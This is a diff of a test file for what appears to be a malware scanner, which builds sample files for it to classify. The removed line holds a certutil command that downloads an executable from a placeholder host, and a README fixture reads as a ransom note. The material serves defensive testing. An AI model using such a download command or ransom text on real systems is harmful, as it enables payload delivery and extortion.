@@ -3,7 +3,7 @@ import { execFileSync, spawnSync } from "node:child_process";
 import { mkdirSync, writeFileSync } from "node:fs";
 import { basename, join } from "node:path";
 import test from "node:test";
-import { eicar } from "../files.mjs";
+import { eicar, suspiciousScript } from "../files.mjs";
 import { build, privateHome } from "./driver.mjs";
 
 /** Packs the test file into a ZIP, that into another, and so on. */
@@ -22,11 +22,10 @@ test("--scan tells the verdict on every file of a folder", (t) => {
   const home = privateHome(t);
   const folder = join(home, "files");
   mkdirSync(folder);
-  const download = "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n";
   const files = {
     "test.com": eicar,
-    "run.bat": "@echo off\r\n" + download,
-    "comment.bat": "@echo off\r\nrem " + download,
+    "run.bat": "@echo off\r\n" + suspiciousScript,
+    "comment.bat": "@echo off\r\nrem " + suspiciousScript,
     "README.txt": "All your files have been encrypted. To pay the ransom, open our .onion site with your personal id in bitcoin.",
     "notes.txt": "Buy milk.",
   };
